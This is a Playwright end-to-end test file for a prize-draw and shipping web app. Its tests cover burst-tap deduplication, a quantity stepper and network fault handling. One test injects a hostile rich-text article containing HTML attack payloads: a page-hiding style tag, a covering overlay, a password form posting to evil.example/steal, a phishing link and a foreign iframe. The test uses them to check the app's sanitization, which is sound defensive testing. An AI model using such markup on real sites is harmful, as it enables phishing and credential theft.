import { type Page, type Route } from '@playwright/test'
import { expect, openApp, resetServer, SERVER, signedIn, test, topPage } from './support'

// Unlucky networks and impatient fingers: every order button sends once per burst, every
// failure shows as one and leaves the next tap working.

/** Counts the requests of one act. */
function countAct(page: Page, act: string) {
  const seen: string[] = []
  page.on(
    'request',
    (req) => req.url().startsWith(SERVER) && req.url().includes(`act=${act}`) && seen.push(req.url()),
  )
  return () => seen.length
}

/**
 * Taps the element under `selector` `times` times, `gap` ms apart (0: all in one task), holding
 * on to the element as a finger does while its sheet closes.
 */
async function burst(page: Page, selector: string, times = 10, gap = 30) {
  await page.evaluate(
    async ([sel, n, ms]) => {
      const el = document.querySelector<HTMLElement>(sel as string)
      if (!el) throw new Error(`no ${sel}`)
      for (let i = 0; i < (n as number); i += 1) {
        el.click()
        if (ms) await new Promise((r) => setTimeout(r, ms as number))
      }
    },
    [selector, times, gap] as const,
  )
}

test.describe('one order per burst of taps', () => {
  for (const gap of [0, 30]) {
    test(`the draw pay sheet's confirm, ${gap ? `${gap} ms apart` : 'in one task'}`, async ({ page }) => {
      await resetServer(page)
      const session = await signedIn(page)
      const orders = countAct(page, 'addmlsorder')
      await openApp(page, '/pagesD/index/index?id=1063', { ...session, barrage: 0 })
      await topPage(page).getByTestId('draw-button').filter({ hasText: '一发入魂' }).click()
      await expect(page.getByTestId('pay-confirm')).toBeVisible()
      await burst(page, '[data-testid="pay-confirm"]', 10, gap)
      await expect(page.getByTestId('wish-popup')).toBeVisible()
      await page.waitForTimeout(300)
      expect(orders()).toBe(1)
      await page.getByRole('button', { name: '立即抽赏' }).click()
      await expect(page.getByTestId('won-prize')).toHaveCount(1)
    })
  }
})

test("the ship sheet's 确认发货, ten taps 30 ms apart, asks for one shipment", async ({ page }) => {
  await resetServer(page, {
    free_shipping: false,
    cabinet_lines: [{ o_title: '星河漫游者 限定手办', stock: 1 }],
  })
  const shipments = countAct(page, 'tartaddsendorder')
  await openCabinet(page)
  await openShipSheet(page)
  await expect(page.getByTestId('ship-address')).not.toContainText('请添加您的收货地址')
  const confirm = page.getByTestId('ship-sheet').getByRole('button', { name: '确认发货' })
  // Clicks dispatched on the button itself, as a finger held on it while the sheet closes.
  await confirm.evaluate(async (el: HTMLElement) => {
    for (let i = 0; i < 10; i += 1) {
      el.click()
      await new Promise((r) => setTimeout(r, 30))
    }
  })
  await expect(page.locator('.app-toast:visible, .app-modal:visible').first()).toBeVisible()
  await page.waitForTimeout(300)
  expect(shipments()).toBe(1)
})

test('the cabinet stepper shows the quantity that will be shipped, whole numbers only', async ({ page }) => {
  await resetServer(page, { cabinet_lines: [{ o_title: '星河漫游者 限定手办', stock: 5 }] })
  const session = await signedIn(page)
  const ships = countAct(page, 'tartaddsendorder')
  await openApp(page, '/pagesA/user/userbox', session)
  const card = page.getByTestId('cabinet-pane-1').getByTestId('cabinet-card').first()
  // The number is shown as text and becomes a field when tapped.
  const number = card.getByRole('spinbutton', { name: '数量' })
  const field = card.getByRole('textbox', { name: '数量' })
  const footer = page.getByTestId('cabinet-footer')
  await card.getByRole('checkbox').click()
  await expect(number).toHaveText('5')
  await expect(number).toHaveAttribute('aria-valuenow', '5')
  await expect(footer).toContainText('已选5个')
  for (const _ of [1, 2]) await card.getByRole('button', { name: '减少' }).tap()
  await expect(footer).toContainText('已选3个')
  await expect(number).toHaveText('3')
  await number.tap()
  await expect(field).toBeFocused()
  await expect(field).toHaveAttribute('inputmode', 'numeric')
  expect(
    await field.evaluate((el: HTMLInputElement) => [el.value, el.selectionStart, el.selectionEnd]),
  ).toEqual(['3', 1, 1])
  await card.getByRole('button', { name: '增加' }).tap()
  await expect(footer).toContainText('已选4个')
  await expect(number).toHaveText('4')
  for (const [typed, shown] of [
    ['2', '2'],
    ['1.5', '1'],
    ['1e9', '1'],
    ['', '1'],
  ]) {
    await number.or(field).tap()
    await field.fill(typed)
    await field.blur()
    await expect(field).toHaveCount(0)
    await expect(number).toHaveText(shown)
    await expect(footer).toContainText(`已选${shown}个`)
  }
  // Reached from the keyboard it opens as well.
  await card.getByRole('button', { name: '增加' }).focus()
  await page.keyboard.press('Shift+Tab')
  await expect(field).toBeFocused()
  await page.keyboard.type('0')
  await field.blur()
  await expect(number).toHaveText('5')
  expect(ships()).toBe(0)
})

test('a hostile rich-text article cannot restyle, cover or navigate the app', async ({ page, context }) => {
  const hostile = [
    '<style>body{display:none !important}</style>',
    '<p>官方客服只在应用内</p>',
    '<div data-testid="layer" style="position:fixed;inset:0;z-index:99999;background:rgba(0,0,0,.01)">遮罩</div>',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>登录</button></form>',
    '<a href="https://evil.example/phish" target="_top">领取福利</a>',
    '<a href=" /pagesA/user/userbox ">我的盒柜</a>',
    '<iframe src="https://evil.example/frame"></iframe>',
  ].join('')
  await page.route(/act=getarticle&/, (route) =>
    route.fulfill({ json: { status: 1, data: { title: '活动说明', content: hostile } } }),
  )
  // The system browser here is a new window: it must never be the app's own.
  const opened: string[] = []
  context.on('page', (popup) => opened.push(popup.url()))
  await context.route('https://evil.example/**', (route) => route.fulfill({ body: 'evil' }))
  const errors: string[] = []
  page.on('pageerror', (error) => errors.push(error.message))
  await openApp(page, '/pagesA/user/userHelpDetail?n_id=158', await signedIn(page))
  const article = page.getByTestId('help-article')
  await expect(article).toContainText('官方客服只在应用内')
  await expect(page.locator('body')).toBeVisible()
  await expect(article.locator('style, form, input, button, iframe')).toHaveCount(0)
  // Nothing lies over the page: the back button still takes the tap.
  const layer = await page.evaluate(() => {
    const el = document.elementFromPoint(195, 600)
    return el?.closest('[data-testid="layer"]') ? 'covered' : 'free'
  })
  expect(layer).toBe('free')

  const appUrl = page.url()
  await article.getByText('领取福利').click()
  await page.waitForTimeout(300)
  expect(page.url()).toBe(appUrl)
  await expect.poll(() => opened.join()).toContain('https://evil.example/phish')
  await article.getByText('我的盒柜').click()
  await expect(topPage(page)).toHaveAttribute('data-page', 'pagesA/user/userbox')
  expect(errors).toEqual([])
})

// ---- fault injection ---------------------------------------------------------------------

/** What an unlucky network or a broken server answers in place of one call. */
const FAULTS: Array<[string, (route: Route) => Promise<void>]> = [
  ['a transport failure', (route) => route.abort('failed')],
  ['an HTTP 500', (route) => route.fulfill({ status: 500, contentType: 'text/html', body: '<h1>500</h1>' })],
  [
    'a body that is not JSON',
    (route) => route.fulfill({ contentType: 'text/html', body: 'upstream timed out' }),
  ],
  ['a refusal', (route) => route.fulfill({ json: { status: 0, msg: '服务繁忙，请稍后再试' } })],
  ['wrong-typed data', (route) => route.fulfill({ json: { status: 1, msg: '', data: '???' } })],
]

/** Answers the next calls of `act` with the fault until the returned function lifts it. */
async function inject(page: Page, act: string, fault: (route: Route) => Promise<void>) {
  const matches = (url: URL) => url.href.startsWith(SERVER) && url.searchParams.get('act') === act
  await page.route(matches, fault)
  return () => page.unroute(matches, fault)
}

/** The user is told: a toast, a dialog or a failure block, never a silent empty screen. */
async function expectFailureShown(page: Page) {
  // The draw result is asked for ten times before it gives up.
  await expect(
    page.locator('.app-toast:visible, .app-modal:visible, [data-testid="cabinet-failed"]:visible').first(),
  ).toBeVisible({ timeout: 15_000 })
}

/** No loading indicator stays up. */
async function expectNotBusy(page: Page) {
  await expect(page.locator('.van-toast.app-loading:visible')).toHaveCount(0)
}

/** Closes a one-button dialog if one is up. */
async function dismissDialog(page: Page) {
  const dialog = page.locator('.app-modal:visible')
  if (await dialog.count()) await dialog.getByRole('button').last().click()
  await expect(dialog).toHaveCount(0)
}

interface FlowCase {
  name: string
  act: string
  /** Up to the tap whose call fails (for a first load: nothing). */
  before: (page: Page) => Promise<void>
  /** The tap (or the opening) that sends the call. */
  tap: (page: Page) => Promise<void>
  /** What a working call then shows. */
  works: (page: Page) => Promise<void>
}

const BOX = '/pagesD/index/index?id=1063'
const openDrawSheet = async (page: Page) => {
  await topPage(page).getByTestId('draw-button').filter({ hasText: '一发入魂' }).click()
  await expect(page.getByTestId('pay-confirm')).toBeVisible()
}
const confirmDraw = async (page: Page) => {
  if (!(await page.getByTestId('pay-confirm').isVisible())) await openDrawSheet(page)
  await page.getByTestId('pay-confirm').click()
}
const openShipSheet = async (page: Page) => {
  const card = page.getByTestId('cabinet-pane-1').getByTestId('cabinet-card').first()
  await card.getByRole('button', { name: '我要发货' }).click()
  await expect(page.getByTestId('ship-sheet')).toBeVisible()
}
/** A fresh ship sheet for the first card, confirmed (a failed request leaves fewer cards). */
const confirmShip = async (page: Page) => {
  await expect(page.getByTestId('ship-sheet')).toBeHidden()
  await openShipSheet(page)
  await expect(page.getByTestId('ship-address')).not.toContainText('请添加您的收货地址')
  await page.getByTestId('ship-sheet').getByRole('button', { name: '确认发货' }).click()
}

const openCabinet = async (page: Page) => {
  await openApp(page, '/pagesA/user/userbox', await signedIn(page))
  await expect(page.getByTestId('cabinet-pane-1').getByTestId('cabinet-card').first()).toBeVisible()
}

const FLOWS: FlowCase[] = [
  {
    name: 'the draw order',
    act: 'addmlsorder',
    before: async (page) => {
      await openApp(page, BOX, { ...(await signedIn(page)), barrage: 0 })
      await openDrawSheet(page)
    },
    tap: confirmDraw,
    works: (page) => expect(page.getByTestId('wish-popup')).toBeVisible(),
  },
  {
    name: 'the draw result',
    act: 'getorderitem',
    before: async (page) => {
      await openApp(page, BOX, { ...(await signedIn(page)), barrage: 0 })
      await openDrawSheet(page)
    },
    tap: confirmDraw,
    works: (page) => expect(page.getByTestId('wish-popup')).toBeVisible(),
  },
  {
    name: 'the cabinet list',
    act: 'getark',
    before: async (page) => {
      await openApp(page, '/pagesA/user/userbox', await signedIn(page))
    },
    tap: async (page) => {
      const failed = page.getByTestId('cabinet-failed')
      if (await failed.isVisible()) await failed.getByRole('button', { name: '重新加载' }).click()
    },
    works: (page) =>
      expect(page.getByTestId('cabinet-pane-1').getByTestId('cabinet-card').first()).toBeVisible(),
  },
  {
    name: 'the ship request',
    act: 'tartaddsendorder',
    before: (page) => openCabinet(page),
    tap: confirmShip,
    works: (page) => expect(page.locator('.app-toast:visible, .app-modal:visible').first()).toBeVisible(),
  },
  {
    name: 'the freight payment',
    act: 'sendorderpay',
    before: (page) => openCabinet(page),
    tap: confirmShip,
    works: (page) => expect(page.locator('.app-toast:visible, .app-modal:visible').first()).toBeVisible(),
  },
]

test.describe('faults on every call of the draw, cabinet, ship and address flows', () => {
  for (const flow of FLOWS) {
    for (const [faultName, fault] of FAULTS) {
      test(`${flow.name} (${flow.act}) answered with ${faultName}`, async ({ page }) => {
        await resetServer(page, {
          free_shipping: false,
          cabinet_lines: ['星河漫游者 限定手办', '雪夜精灵 徽章', '月光兔 挂件'].map((o_title) => ({
            o_title,
            stock: 1,
          })),
        })
        const errors: string[] = []
        page.on('pageerror', (error) => errors.push(error.message))
        const lift = await inject(page, flow.act, fault)
        await flow.before(page)
        await flow.tap(page)
        await expectFailureShown(page)
        await expectNotBusy(page)
        await dismissDialog(page)
        // The next tap works once the network is back.
        await lift()
        await flow.tap(page)
        await flow.works(page)
        await expectNotBusy(page)
        expect(errors).toEqual([])
      })
    }
  }
})
